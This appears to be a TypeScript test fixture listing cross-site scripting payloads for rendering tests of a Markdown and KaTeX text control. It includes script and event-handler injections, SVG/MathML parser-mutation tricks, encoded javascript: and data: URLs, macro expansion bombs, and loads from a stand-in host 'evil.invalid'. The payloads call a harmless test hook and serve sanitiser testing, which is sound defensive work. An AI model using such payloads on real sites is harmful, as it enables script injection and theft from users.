/**
 * Script-injection payloads for rendering tests of any control that shows text from the
 * Python side. Every payload that managed to run would call `window.__xss()` (or `alert`);
 * every address it would load lies outside 127.0.0.1 (`evil.invalid`), so a browser test can
 * count executions with a hook and requests with request interception.
 *
 * - `xssMarkdown`: whole texts: raw HTML with scripts and event handlers, SVG and MathML tricks,
 *   entity and encoding tricks, and formulas with commands that would link, load or set HTML.
 * - `xssAddresses`: addresses for every URL slot (links, images, references, autolinks).
 * - `asMarkdownAddressSlots` puts one address into each slot a Markdown text has.
 */

const call = "window.__xss()";
/**
 * The `.invalid` top-level domain is reserved and never resolves, so a load that slips through
 * fails in the browser instead of reaching a real host, yet it is still seen by request
 * interception. The value ends without a slash: each payload adds its own slash and path.
 */
const evil = "http://evil.invalid";

/**
 * Bare attribute names, crossed with every template in `handlerTags` when `xssMarkdown` is built:
 * 10 names by 8 templates give 80 texts, and one more name adds 8. Some can fire on their own
 * (`onerror`, `onload`), others need a pointer (`onclick`, `onauxclick`), so a test that only
 * renders the text cannot see those run.
 */
const eventHandlers = [
  "onerror",
  "onload",
  "onclick",
  "onmouseover",
  "onfocus",
  "onanimationstart",
  "ontoggle",
  "onpointerenter",
  "onbegin",
  "onauxclick",
];

/**
 * The other attributes give an event its chance to fire: `src=x` fails to load, `autofocus` raises
 * focus, `open` raises toggle, and the sized `div` gives the pointer something to hit. Many pairs
 * can never fire, such as `onbegin` on a `div`, but the attribute can still be looked for in the
 * DOM. The call stands in double quotes, so it must not contain one.
 */
const handlerTags = [
  (h: string) => `<img src=x ${h}="${call}">`,
  (h: string) => `<svg ${h}="${call}"></svg>`,
  (h: string) => `<body ${h}="${call}">`,
  (h: string) => `<div ${h}="${call}" style="width:100px;height:100px">x</div>`,
  (h: string) => `<input autofocus ${h}="${call}">`,
  (h: string) => `<details open ${h}="${call}">x</details>`,
  (h: string) => `<video src=x ${h}="${call}"></video>`,
  (h: string) => `<a href="#" ${h}="${call}">x</a>`,
];

/**
 * Some entries only work by the way they are parsed. Dropping the inner tag from
 * `<scr<script>ipt>` in a single pass leaves a complete `<script>`. The `srcdoc` frame has a
 * window of its own, so it calls the hook through `parent`. With scripting on, `noscript` content
 * is raw text that ends at the closing tag inside `title`, which sets the `img` free. The unquoted
 * `onerror=` forms need a call without spaces or `>`.
 */
const scriptTags = [
  `<script>${call}</script>`,
  `<SCRIPT>${call}</SCRIPT>`,
  `<script src="${evil}/x.js"></script>`,
  `<script type="module">${call}</script>`,
  `<scr<script>ipt>${call}</scr</script>ipt>`,
  `<script\n>${call}</script\n>`,
  `<<script>${call}//<</script>`,
  `<iframe src="javascript:${call}"></iframe>`,
  `<iframe srcdoc="<script>parent.${call}</script>"></iframe>`,
  `<iframe src="${evil}/frame"></iframe>`,
  `<object data="javascript:${call}"></object>`,
  `<embed src="javascript:${call}">`,
  `<form action="javascript:${call}"><button>go</button></form>`,
  `<form action="${evil}/submit" method="post"><input type=submit></form>`,
  `<button formaction="javascript:${call}">x</button>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${call}">`,
  `<meta http-equiv="refresh" content="0;url=${evil}/">`,
  `<link rel="stylesheet" href="${evil}/x.css">`,
  `<link rel="import" href="${evil}/x.html">`,
  `<base href="${evil}/">`,
  `<style>@import "${evil}/x.css";</style>`,
  `<style>body{background:url(${evil}/bg.png)}</style>`,
  `<div style="background:url(${evil}/bg.png)">x</div>`,
  `<img src="${evil}/pixel.png">`,
  `<img srcset="${evil}/a.png 1x">`,
  `<picture><source srcset="${evil}/a.png"><img></picture>`,
  `<audio src="${evil}/a.mp3" autoplay></audio>`,
  `<isindex action="javascript:${call}" type=image>`,
  `<marquee onstart="${call}">x</marquee>`,
  `<template><script>${call}</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${call}>"></noscript>`,
  `<textarea><script>${call}</script></textarea>`,
  `<xmp><script>${call}</script></xmp>`,
  `<!--><script>${call}</script>-->`,
  `<![CDATA[<script>${call}</script>]]>`,
  `<div><script>${call}</script></div>\n\nafter`,
  `Text <span onmouseover="${call}">hover</span> inline`,
  `<a href="javascript:${call}">raw link</a>`,
  `<a href="${evil}/" target="_top">raw external link</a>`,
  `<img src=x:x onerror=${call}>`,
  `<img/src=x/onerror=${call}>`,
  `<img src=\`x\`onerror=${call}>`,
];

/**
 * Inside SVG and MathML the HTML parser follows other rules: `style` holds elements there, but raw
 * text in HTML. The entries mixing `mglyph`, `style` and `textarea` use this, so an `img` that is
 * mere text in one parse can become an element when the cleaned output is parsed again. The `set`
 * and `animate` entries supply the script as an animation value, which a check of `href` and
 * `on...` attributes alone would not see.
 */
const svgAndMathMl = [
  `<svg><script>${call}</script></svg>`,
  `<svg><script href="${evil}/x.js"></script></svg>`,
  `<svg><a xlink:href="javascript:${call}"><text x="20" y="20">x</text></a></svg>`,
  `<svg><a href="javascript:${call}"><circle r="40"/></a></svg>`,
  `<svg><animate onbegin="${call}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${call}"/></svg>`,
  `<svg><animate attributeName="href" values="javascript:${call}"/></svg>`,
  `<svg><image href="${evil}/a.png"/></svg>`,
  `<svg><use href="${evil}/sprite.svg#a"/></svg>`,
  `<svg><foreignObject><iframe src="javascript:${call}"></iframe></foreignObject></svg>`,
  `<svg><style>@import url(${evil}/x.css)</style></svg>`,
  `<svg/onload=${call}>`,
  `<svg><desc><![CDATA[</desc><script>${call}</script>]]></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${call}>`,
  `<math href="javascript:${call}">click</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${call}">x</maction></math>`,
  `<math><mi xlink:href="javascript:${call}">x</mi></math>`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${call}></annotation-xml></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${call}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${call}>">`,
  `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${call} src=1>">`,
];

const entitiesAndEncodings = [
  `&lt;script&gt;${call}&lt;/script&gt;`,
  `&#60;script&#62;${call}&#60;/script&#62;`,
  `&#x3C;img src=x onerror=${call}&#x3E;`,
  `\\<script>${call}\\</script>`,
  `\u003cscript\u003e${call}\u003c/script\u003e`,
  `%3Cscript%3E${call}%3C/script%3E`,
  `<img src=x onerror="&#119;indow.__xss()">`,
  `<img src=x onerror="\\u0077indow.__xss()">`,
  `<a href="&#106;avascript:${call}">entity link</a>`,
  `<a href="jav&#x09;ascript:${call}">tab link</a>`,
  "`<script>window.__xss()</script>` in code",
  "```html\n<script>window.__xss()</script>\n<img src=x onerror=window.__xss()>\n```",
  "    <script>window.__xss()</script>",
  `<img src="x" alt="&quot;&gt;&lt;img src=x onerror=${call}&gt;">`,
  `[x](#"><img src=x onerror=${call}>)`,
  `[x](https://example.com "\\"><img src=x onerror=${call}>")`,
  `![x](x.png "\\" onerror=\\"${call}")`,
  `**<img src=x onerror=${call}>**`,
  `| a |\n|---|\n| <img src=x onerror=${call}> |`,
  `- [ ] <img src=x onerror=${call}>`,
  `Note[^x]\n\n[^x]: <script>${call}</script>`,
  `# <img src=x onerror=${call}>`,
  `> <iframe src="javascript:${call}">`,
  `:smile: <script>${call}</script> :rocket:`,
];

/**
 * A doubled backslash here is a single one in the formula. The `\\def` entries never stop
 * expanding: `\\a` becomes two, then four, while `\\x` only replaces itself, so the renderer needs
 * a limit on expansions, and the huge `\\rule` asks for one on sizes. `\\htmlData{foo=bar}`
 * carries a harmless value, so it shows whether the command itself is accepted. The `math` fence
 * reaches the renderer without dollar signs.
 */
const katexMacros = [
  `$\\href{javascript:${call}}{click}$`,
  `$\\href{${evil}/}{external}$`,
  `$\\url{javascript:${call}}$`,
  `$\\url{${evil}/}$`,
  `$\\includegraphics{${evil}/a.png}$`,
  `$\\includegraphics[height=1em]{javascript:${call}}$`,
  `$\\htmlData{onclick=${call}}{x}$`,
  `$\\htmlData{foo=bar}{x}$`,
  `$\\htmlClass{x" onmouseover="${call}}{y}$`,
  `$\\htmlId{x" onclick="${call}}{y}$`,
  `$\\htmlStyle{background:url(${evil}/bg.png)}{x}$`,
  `$\\htmlStyle{color:red" onclick="${call}}{x}$`,
  `$$\\def\\a{\\a\\a}\\a$$`,
  `$$\\def\\x{\\x}\\x$$`,
  `$\\newcommand{\\b}{\\b\\b}\\b$`,
  `$\\text{<img src=x onerror=${call}>}$`,
  `$\\text{<script>${call}</script>}$`,
  `$\\mathrm{\\<script\\>}$`,
  `$\\verb|<script>${call}</script>|$`,
  `$\\rule{100000em}{100000em}$`,
  `$\\color{red" onclick="${call}}{x}$`,
  `$\\textcolor{url(${evil}/x)}{x}$`,
  `$\\operatorname{<img src=x onerror=${call}>}$`,
  `$$\\begin{array}{c}\\href{javascript:${call}}{a}\\end{array}$$`,
  "```math\n\\href{javascript:window.__xss()}{x}\n```",
  `$\\char"3C script$`,
  `$\\html@mathml{<script>}{x}$`,
  `$\\@ifnextchar\\x{\\href{javascript:${call}}{a}}{b}$`,
];

/** Whole Markdown texts, each meant to run script, load a frame or reach outside. */
export const xssMarkdown: readonly string[] = [
  ...scriptTags,
  ...eventHandlers.flatMap((h) => handlerTags.map((tag) => tag(h))),
  ...svgAndMathMl,
  ...entitiesAndEncodings,
  ...katexMacros,
];

/** Addresses that must never be followed or loaded as given (script and data schemes). */
export const xssAddresses: readonly string[] = [
  `javascript:${call}`,
  `JAVASCRIPT:${call}`,
  `JaVaScRiPt:${call}`,
  ` javascript:${call}`,
  `\tjavascript:${call}`,
  `java\tscript:${call}`,
  `java\nscript:${call}`,
  `javascript\t:${call}`,
  `\u0001javascript:${call}`,
  `javascript://%0a${call}`,
  `javascript:void(${call})`,
  `javascript:/*--></title></style></textarea></script><svg/onload=${call}>`,
  `&#106;avascript:${call}`,
  `&#x6A;avascript:${call}`,
  `jav&#x09;ascript:${call}`,
  `javas&#99;ript:${call}`,
  `%6Aavascript:${call}`,
  `vbscript:msgbox(1)`,
  `VBScript:${call}`,
  `data:text/html,<script>${call}</script>`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3MoKTwvc2NyaXB0Pg==`,
  `data:application/javascript,${call}`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${call}"/>`,
  `data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0id2luZG93Ll9feHNzKCkiLz4=`,
  `livescript:${call}`,
  `mocha:${call}`,
  `feed:javascript:${call}`,
  `blob:javascript:${call}`,
  `\\javascript:${call}`,
  `javascript&colon;${call}`,
];

/** One address in every URL slot of a Markdown text: link, image, references, autolink. */
export function asMarkdownAddressSlots(address: string): string[] {
  // Spaces and brackets would end the destination; the pointy form takes them.
  const destination = /[\s()<>]/.test(address) ? `<${address.replace(/[<>\n]/g, "")}>` : address;
  // The autolink is built from the raw address because it has no pointy form to fall back on:
  // whitespace is removed, not wrapped. For `java\tscript:` and the call, the other five slots
  // keep the tab inside angle brackets, and the autolink reads `<javascript:window.__xss()>`. A
  // newline is dropped in all six, since it would end even a pointy destination.
  return [
    `[link](${destination})`,
    `![image](${destination})`,
    `[link][ref]\n\n[ref]: ${destination}`,
    `![image][ref]\n\n[ref]: ${destination}`,
    `<${address.replace(/[\s<>]/g, "")}>`,
    `[![nested](${destination})](${destination})`,
  ];
}
